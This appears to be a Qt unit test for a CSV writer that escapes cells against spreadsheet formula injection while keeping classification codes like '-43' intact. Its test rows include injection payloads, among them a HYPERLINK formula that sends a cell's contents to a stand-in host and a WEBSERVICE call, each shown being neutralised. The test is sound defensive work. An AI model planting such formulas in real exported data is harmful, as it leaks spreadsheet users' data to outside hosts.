// CSV cells a spreadsheet opens as written: no formula runs, codes stay codes.
#include "base/csvtext.h"

#include <QtTest>

using namespace velmora;
using csvtext::Cell;

// Code cells may keep a leading minus when they read as a first-table code; Text cells and
// malformed codes get an apostrophe in front instead.
class TestCsvText : public QObject
{
    Q_OBJECT

private slots:
    void cellsAreWrittenSafely_data();
    void cellsAreWrittenSafely();
    void documentForSpreadsheets();
};

void TestCsvText::cellsAreWrittenSafely_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("code");
    QTest::addColumn<QString>("written");

    QTest::newRow("a name") << "计算机网络" << false << "计算机网络";
    QTest::newRow("a main-table code") << "TP312" << true << "TP312";
    QTest::newRow("a first-table code") << "-43" << true << "-43";
    QTest::newRow("a first-table range") << "-1/-9" << true << "-1/-9";
    QTest::newRow("a decimal first-table code") << "-0.2" << true << "-0.2";
    // -1+1 does not have the shape of a code, so even as Code it gets the apostrophe.
    QTest::newRow("a sum that is no code") << "-1+1" << true << "'-1+1";
    QTest::newRow("a formula as a code") << "=1+1" << true << "'=1+1";
    QTest::newRow("a name beginning with minus") << "-43" << false << "'-43";
    QTest::newRow("a sum") << "=1+1" << false << "'=1+1";
    // The apostrophe goes inside the quotes, and each inner double quote is doubled.
    QTest::newRow("a link carrying a cell away") << "=HYPERLINK(\"http://x.example/?\"&A2,\"点此\")" << false
                                                 << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2,\"\"点此\"\")\"";
    QTest::newRow("a web service") << "=WEBSERVICE(\"http://x.example\")" << false
                                   << "\"'=WEBSERVICE(\"\"http://x.example\"\")\"";
    QTest::newRow("plus") << "+SUM(A1)" << false << "'+SUM(A1)";
    QTest::newRow("at") << "@SUM(A1)" << false << "'@SUM(A1)";
    // A leading tab gets the apostrophe but no quotes; the CR in the next row forces quotes as
    // well.
    QTest::newRow("a leading tab") << "\t=1" << false << "'\t=1";
    QTest::newRow("a leading CR") << "\r=1" << false << "\"'\r=1\"";
    // The ASCII comma forces quotes around the whole cell.
    QTest::newRow("a comma") << "选集，文集, 单行本" << false << "\"选集，文集, 单行本\"";
    QTest::newRow("a sign inside") << "A=B" << false << "A=B";
    QTest::newRow("empty") << "" << false << "";
}

void TestCsvText::cellsAreWrittenSafely()
{
    QFETCH(QString, text);
    QFETCH(bool, code);
    QFETCH(QString, written);
    QCOMPARE(csvtext::cell(text, code ? Cell::Code : Cell::Text), written);
}

void TestCsvText::documentForSpreadsheets()
{
    // The document starts with the UTF-8 byte order mark, joins cells with commas and ends every
    // row, the last one included, with CRLF; -43 stays bare here.
    QCOMPARE(csvtext::document({{"分类号", "名称"}, {"-43", "教材"}}),
             QByteArray("\xEF\xBB\xBF分类号,名称\r\n-43,教材\r\n"));
}

QTEST_GUILESS_MAIN(TestCsvText)
#include "test_csvtext.moc"
